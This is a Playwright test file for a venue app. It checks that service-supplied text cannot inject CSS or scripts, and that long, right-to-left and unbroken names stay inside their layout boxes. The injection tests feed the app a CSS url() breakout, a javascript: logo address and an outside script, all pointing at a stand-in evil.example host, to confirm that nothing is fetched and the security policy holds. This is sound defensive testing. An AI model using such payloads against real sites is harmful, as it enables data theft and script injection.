import type { Locator, Page } from '@playwright/test';
import { expect, test } from './support/fixtures';
import { tap } from './support/gestures';
import { showVenuePin } from './support/mapPins';
import { appHadItsTurn } from './support/settled';

/**
 * Values stay unknown because a rewrite copies the fields as they came and replaces only a few.
 */
type Venue = Record<string, unknown>;
const VENUE = { venueId: 1, venueName: 'The Velvet Room', companyName: 'Encorely Demo Co' };

/** Rewrites every venue of the nearby answers before the app reads them. */
async function rewriteNearby(app: Page, change: (venue: Venue) => Venue): Promise<void> {
  // The trailing * lets the pattern match with a query string behind the path.
  await app.route('**/api/venue/nearby-venues*', async (route) => {
    const response = await route.fetch();
    const answer = (await response.json()) as { data?: { venues?: Venue[] } };
    // An answer without a venues list, such as a failure, goes through unchanged.
    if (answer.data?.venues) answer.data.venues = answer.data.venues.map(change);
    // response supplies the original status and headers, and json replaces the body.
    await route.fulfill({ response, json: answer });
  });
}

async function openVelvetRoomCard(app: Page): Promise<void> {
  await (await showVenuePin(app, 'The Velvet Room')).tap();
  await expect(app.getByRole('dialog', { name: 'Venues here' })).toBeVisible();
}

test.describe('service text is never built into styles', () => {
  test('a cover address that closes a CSS url() fetches nothing from elsewhere', async ({
    app,
    openApp,
  }) => {
    const outside: string[] = [];
    const violations: string[] = [];
    app.on('request', (request) => {
      if (new URL(request.url()).hostname.endsWith('evil.example')) outside.push(request.url());
    });
    // Ionic probes for inline handlers at start-up; the policy refuses them, as meant.
    await app.exposeFunction('reportViolation', (text: string) => violations.push(text));
    await app.addInitScript(() => {
      document.addEventListener('securitypolicyviolation', (event) => {
        if (event.blockedURI === 'inline') return;
        const report = (window as unknown as { reportViolation(text: string): void })
          .reportViolation;
        report(`${event.violatedDirective} ${event.blockedURI}`);
      });
    });
    await rewriteNearby(app, (venue) => ({
      ...venue,
      coverImage: 'x"); } .venue-card { background: url("https://evil.example/steal.png',
    }));
    await openApp();
    await openVelvetRoomCard(app);
    const cover = app.locator('.venue-card-cover-picture').first();
    await expect(cover).toHaveAttribute('src', /^http:\/\/127\.0\.0\.1:\d+\/Encorely\/x%22\)/);
    // The card's picture has been fetched (or refused) and the card drawn with it: anything its
    // text could have made the page fetch has been asked for by then.
    await expect.poll(() => cover.evaluate((image: HTMLImageElement) => image.complete)).toBe(true);
    await appHadItsTurn(app);
    expect(outside).toEqual([]);
    const card = app.locator('.venue-card').first();
    expect(await card.evaluate((node) => getComputedStyle(node).backgroundImage)).toBe('none');
    // The card still works: More Details opens the venue.
    await tap(app, app.getByRole('button', { name: 'More Details' }).first());
    await expect(app.getByRole('heading', { name: 'The Velvet Room' })).toBeVisible();
    expect(violations).toEqual([]);
  });

  test('a company logo of another kind shows the placeholder on the card and the details', async ({
    app,
    openApp,
  }) => {
    const outside: string[] = [];
    app.on('request', (request) => {
      if (!request.url().startsWith('http://127.0.0.1')) outside.push(request.url());
    });
    await rewriteNearby(app, (venue) => ({ ...venue, companyLogo: 'javascript:alert(1)' }));
    await rewriteData(app, '**/api/venue/1', (data) => ({
      ...data,
      companyLogo: '//evil.example/logo.png',
    }));
    await openApp();
    await openVelvetRoomCard(app);
    const cardLogo = app.locator('.venue-card-company img').first();
    await expect(cardLogo).toHaveAttribute('src', 'assets/images/ic_company_logo.png');

    await tap(app, app.getByRole('button', { name: 'More Details' }).first());
    await expect(app.getByRole('heading', { name: 'The Velvet Room' })).toBeVisible();
    // A protocol-relative address is taken as a path on the service, never as another host.
    await expect(app.locator('.venue-detail-company img')).toHaveAttribute(
      'src',
      /^http:\/\/127\.0\.0\.1:\d+\/Encorely\/\/\/evil\.example\/logo\.png$/,
    );
    expect(outside).toEqual([]);
    // The details still work: back returns to the map and its card.
    await tap(app, app.getByRole('button', { name: 'Back' }));
    await expect(app.getByRole('heading', { name: 'The Velvet Room' })).toHaveCount(0);
    await expect(app.getByTestId('picker-Country')).toBeVisible();
  });

  test('the page carries a strict policy: an outside script is refused', async ({
    app,
    openApp,
  }) => {
    await openApp();
    const policy = await app
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("object-src 'none'");
    const refused = await app.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) =>
            resolve(event.violatedDirective),
          );
          const script = document.createElement('script');
          script.src = 'https://evil.example/take.js';
          document.head.append(script);
        }),
    );
    expect(refused).toMatch(/^script-src/);
    await expect(app.getByRole('button', { name: 'Submit' })).toBeVisible();
  });
});

const LONG_TITLE =
  'Bohemian Rhapsody (Live at the Royal Albert Hall, Remastered 2011) [Deluxe Edition]';
const RTL_NAME = 'مقهى الليل الطويل جدا جدا جدا للموسيقى الحية والغناء';
/**
 * 160 characters, of which 130 show: 10 letters, 30 zero-width spaces that take no room but allow
 * a line break, then 120 letters with no place to break.
 */
const UNBROKEN = `Maximilian${'\u200b'.repeat(30)}${'x'.repeat(120)}`;

/** Rewrites the `data` of one call's answers before the app reads them. */
async function rewriteData(
  app: Page,
  url: string,
  change: (data: Record<string, unknown>) => Record<string, unknown>,
): Promise<void> {
  await app.route(url, async (route) => {
    const response = await route.fetch();
    const answer = (await response.json()) as { data?: Record<string, unknown> };
    // Only an answer with data is changed, so change never receives undefined.
    if (answer.data) answer.data = change(answer.data);
    await route.fulfill({ response, json: answer });
  });
}

/** The element's box lies inside the other's, to the pixel. */
async function expectInside(inner: Locator, outer: Locator): Promise<void> {
  const [a, b] = await Promise.all([inner.boundingBox(), outer.boundingBox()]);
  // boundingBox gives null for an element that is not visible; stopping here names the cause
  // instead of comparing nothing.
  if (!a || !b) throw new Error('a box is not drawn');
  // Half a pixel is allowed on each side for fractional layout: in a box from 10 to 110, the inner
  // one may run from 9.5 to 110.5.
  expect(a.x).toBeGreaterThanOrEqual(b.x - 0.5);
  expect(a.y).toBeGreaterThanOrEqual(b.y - 0.5);
  expect(a.x + a.width).toBeLessThanOrEqual(b.x + b.width + 0.5);
  expect(a.y + a.height).toBeLessThanOrEqual(b.y + b.height + 0.5);
}

test.describe('long and odd texts stay in their boxes', () => {
  test('Request Detail: a long title stays above the "by" row, the full text in its name', async ({
    app,
    openApp,
  }) => {
    await rewriteData(app, '**/api/venue/*/requestDetails*', (data) => ({
      ...data,
      songName: LONG_TITLE.repeat(3),
      artistName: RTL_NAME,
    }));
    await openApp({ signedIn: VENUE });
    await tap(app, app.getByTestId('new-requests').locator('.new-card__song').first());
    const header = app.locator('.request-detail-header');
    const song = header.locator('.request-detail-header__song');
    const by = header.locator('.request-detail-header__by');
    await expect(by).toBeVisible();
    const [songBox, byBox] = await Promise.all([song.boundingBox(), by.boundingBox()]);
    expect((songBox?.y ?? 0) + (songBox?.height ?? Infinity)).toBeLessThanOrEqual(byBox?.y ?? 0);
    await expectInside(by, header);
    await expectInside(header.locator('.request-detail-header__artist'), header);
    await expect(song).toHaveAttribute('title', LONG_TITLE.repeat(3));
    await expect(app.getByText('Singers Name')).toBeVisible();
    await tap(app, app.getByRole('button', { name: 'Decline' }));
    await expect(app.getByRole('dialog', { name: 'Give A Reason' })).toBeVisible();
  });

  for (const [label, name] of [
    ['long', 'The Extraordinarily Long Named Velvet Room Lounge And Karaoke Bar Of Sydney'],
    ['right-to-left', RTL_NAME],
    ['unbroken with zero-width spaces', UNBROKEN],
  ] as const) {
    test(`a ${label} venue name is cut on the card and kept in its title`, async ({
      app,
      openApp,
    }) => {
      await rewriteNearby(app, (venue) =>
        venue.name === 'The Velvet Room' ? { ...venue, name, companyName: name } : venue,
      );
      await openApp();
      await (await showVenuePin(app, name)).tap();
      const card = app.locator('.venue-card').filter({ hasText: name.slice(0, 10) });
      await expect(card.first()).toBeVisible();
      const row = card.first().locator('.venue-card-title-row');
      await expectInside(row.locator('.venue-card-name'), row);
      await expectInside(row.locator('.venue-card-company'), row);
      await expect(card.first()).toHaveAccessibleName(name);
      await expect(row.locator('.venue-card-name')).toHaveAttribute('title', name);
      await tap(app, card.first().getByRole('button', { name: 'More Details' }));
      // The details come from their own call, which still names the venue as seeded.
      await expect(app.getByRole('heading', { name: 'The Velvet Room' })).toBeVisible();
    });
  }

  test('a long unbroken attendee name leaves the "Attending" badge on screen', async ({
    app,
    openApp,
  }) => {
    await rewriteData(app, '**/api/venue/*', (data) => {
      const events = data.timings;
      if (!Array.isArray(events)) return data;
      return {
        ...data,
        timings: events.map((event: Record<string, unknown>) => ({
          ...event,
          attendees: Array.isArray(event.attendees)
            ? event.attendees.map((one: Record<string, unknown>, index: number) =>
                index === 0 ? { ...one, name: UNBROKEN } : one,
              )
            : event.attendees,
        })),
      };
    });
    await rewriteData(app, '**/api/venue/*/attendees*', (data) => ({
      ...data,
      attendees: Array.isArray(data.attendees)
        ? data.attendees.map((one: Record<string, unknown>, index: number) =>
            index === 0 ? { ...one, name: UNBROKEN } : one,
          )
        : data.attendees,
    }));
    await openApp();
    await (await showVenuePin(app, 'The Velvet Room')).tap();
    await tap(app, app.getByRole('button', { name: 'More Details' }).first());
    await tap(app, app.locator('.venue-detail-event-row').first());
    const first = app.locator('.attendee-row').first();
    await expect(first.locator('.attendee-badge')).toBeInViewport({ ratio: 1 });
    await expectInside(first.locator('.attendee-name'), first);
    await expect(first.locator('.attendee-name')).toHaveAttribute('title', UNBROKEN);
  });
});
